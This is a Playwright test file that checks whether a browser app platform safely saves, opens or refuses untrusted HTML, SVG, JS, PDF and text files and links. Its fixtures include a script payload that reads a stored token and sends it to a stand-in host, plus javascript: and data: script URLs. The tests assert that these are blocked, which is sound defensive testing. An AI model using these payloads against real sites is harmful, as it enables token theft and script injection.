/*
 * Serves a small harness page from a Vite dev server and drives the browser platform it puts on
 * `window.platform`, to check what happens to files and links whose content or address the app did
 * not choose. Before each test a token is stored in the harness page's origin and requests to a
 * second host are recorded, so a script that ran and reached out would leave a trace. The tests
 * then pass files through download, save and open, and compare the outcome, the opened pages and
 * the recorded requests.
 */
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { createServer, type ViteDevServer } from 'vite'
import { test, expect } from '@playwright/test'
import type { Platform } from '../src/platform'

// The browser platform served on its own by a dev server; the files come from another origin.
let vite: ViteDevServer
let harness: string

test.beforeAll(async () => {
  // The hook runs once in each worker process, so the process id in the cache folder keeps
  // parallel workers from writing the same pre-bundled dependencies.
  vite = await createServer({
    configFile: 'vite.config.ts',
    mode: 'demo',
    logLevel: 'silent',
    cacheDir: join(tmpdir(), `vite-harness-${process.pid}`),
    server: { port: 0, host: '127.0.0.1', hmr: false },
    optimizeDeps: { entries: ['e2e/harness/viewer.html'] },
  })
  await vite.listen()
  // With port 0 the real port is known only once the server listens, so the address is read from
  // the resolved URLs afterwards.
  harness = `${vite.resolvedUrls!.local[0]}e2e/harness/viewer.html`
})
test.afterAll(async () => {
  await vite?.close()
})

const FILES = 'http://files.other.test'
const LEAK = 'http://leak.other.test'
// A served page that tries to read the tokens of the origin it runs in and send them away.
const THIEF = `<html><body><script>new Image().src='${LEAK}/?t='+encodeURIComponent(localStorage.getItem('KELM_TCH_TOKEN_KEY'))</script><svg onload="new Image().src='${LEAK}/svg'"></svg></body></html>`
/**
 * A document with no pages is enough here: the tests look at the frame's address, not at what is
 * drawn in it.
 */
const PDF =
  '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[]/Count 0>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF'

/**
 * Types `window.platform` for the callbacks given to `page.evaluate`, which run inside the harness
 * page.
 */
declare global {
  interface Window {
    platform: Platform
  }
}

test.describe('files the server names', () => {
  test.beforeEach(async ({ page, context }) => {
    const leaks: string[] = []
    // Registered on the context, so requests from popups are caught as well as those of the page.
    // Each one is answered with 204 here, and the handler keeps filling the same array that the
    // tests read from `page`.
    await context.route(`${LEAK}/**`, (route) => {
      leaks.push(route.request().url())
      return route.fulfill({ status: 204 })
    })
    ;(page as unknown as { leaks: string[] }).leaks = leaks
    await page.goto(harness)
    await expect(page).toHaveTitle('ready')
    // Storage belongs to an origin, so the token can be set only after the harness page is loaded.
    await page.evaluate(() => localStorage.setItem('KELM_TCH_TOKEN_KEY', JSON.stringify('secret-token')))
  })

  const open = (page: import('@playwright/test').Page, url: string, name: string) =>
    page.evaluate(
      async ([url, name]) => {
        const done = await window.platform.downloadFile({ url }).result
        const saved = await window.platform.saveFile(done.tempFilePath, name)
        // Only a refusal by `openDocument` becomes 'saved only'. A failed download or save still
        // rejects and fails the test, so it can't pass for a refusal.
        return window.platform.openDocument(saved).then(
          () => 'opened',
          () => 'saved only',
        )
      },
      [url, name] as const,
    )

  // The third row repeats the HTML file under a neutral type, so a refusal that looked only at the
  // served type would not cover it.
  for (const [file, type, body] of [
    ['report.html', 'text/html; charset=utf-8', THIEF],
    ['logo.svg', 'image/svg+xml', THIEF],
    ['report.html', 'application/octet-stream', THIEF],
    ['script.js', 'text/javascript', "new Image().src='" + LEAK + "/js'"],
  ]) {
    test(`${file} served as ${type} is saved only: no page opens and no token leaves`, async ({
      page,
      context,
    }) => {
      // The harness and the files have different origins, so a script in the page can read the
      // body only with the allow-origin header.
      await context.route(`${FILES}/**`, (route) =>
        route.fulfill({
          status: 200,
          contentType: type,
          body,
          headers: { 'Access-Control-Allow-Origin': '*' },
        }),
      )
      let popups = 0
      page.on('popup', () => popups++)
      expect(await open(page, `${FILES}/${file}`, file)).toBe('saved only')
      // Nothing can be awaited when the expected result is that nothing happens; the pause gives a
      // late popup or request time to show up.
      await page.waitForTimeout(300)
      expect(popups).toBe(0)
      expect(context.pages()).toHaveLength(1)
      expect((page as unknown as { leaks: string[] }).leaks).toEqual([])
    })
  }

  for (const [what, type, body] of [
    ['a PDF', 'application/pdf', PDF],
    ['markup that calls itself a PDF', 'application/pdf', THIEF],
  ]) {
    test(`${what} opens in a viewer outside the app's origin and runs nothing`, async ({ page, context }) => {
      await context.route(`${FILES}/**`, (route) =>
        route.fulfill({
          status: 200,
          contentType: type,
          body,
          headers: { 'Access-Control-Allow-Origin': '*' },
        }),
      )
      // The wait starts before the file is opened, because the popup may appear while `open` is
      // still running.
      const popup = page.waitForEvent('popup')
      expect(await open(page, `${FILES}/plan.pdf`, 'plan.pdf')).toBe('opened')
      const viewer = await popup
      expect(viewer.url()).toBe('about:blank')
      const frame = viewer.locator('iframe')
      await expect(frame).toHaveCount(1)
      // A frame with a `data:` address has an opaque origin, so it does not share the app's
      // storage. The markup row gets the same address prefix as the real PDF, so the browser is
      // told to treat it as a PDF and not as HTML.
      expect(await frame.getAttribute('src')).toMatch(/^data:application\/pdf;base64,/)
      await page.waitForTimeout(300)
      expect((page as unknown as { leaks: string[] }).leaks).toEqual([])
    })
  }

  test('a plain text file opens in a sandboxed frame', async ({ page, context }) => {
    await context.route(`${FILES}/**`, (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/plain',
        body: THIEF,
        headers: { 'Access-Control-Allow-Origin': '*' },
      }),
    )
    const popup = page.waitForEvent('popup')
    expect(await open(page, `${FILES}/notes.txt`, 'notes.txt')).toBe('opened')
    const frame = (await popup).locator('iframe')
    expect(await frame.getAttribute('sandbox')).toBe('')
    // The file is served without a charset, yet the frame's address is expected to name utf-8.
    expect(await frame.getAttribute('src')).toMatch(/^data:text\/plain;charset=utf-8;base64,/)
    expect((page as unknown as { leaks: string[] }).leaks).toEqual([])
  })

  test('outside links open only for http(s)', async ({ page, context }) => {
    const popups: string[] = []
    // Opened without an opener: the new page belongs to the context, not to this page.
    context.on('page', (p) => popups.push(p.url()))
    await context.route('http://store.other.test/**', (route) =>
      route.fulfill({ status: 200, contentType: 'text/plain', body: 'store' }),
    )
    await page.evaluate(() => {
      window.platform.app.openURL('javascript:alert(document.domain)')
      window.platform.app.openURL('data:text/html,<script>alert(1)</script>')
      window.platform.app.openURL('http://store.other.test/app')
    })
    // The poll ends as soon as the first page appears; the count is checked again after the pause
    // to catch a second one that opens later.
    await expect.poll(() => popups.length).toBe(1)
    await page.waitForTimeout(300)
    expect(popups).toHaveLength(1)
    expect((page as unknown as { leaks: string[] }).leaks).toEqual([])
  })
})
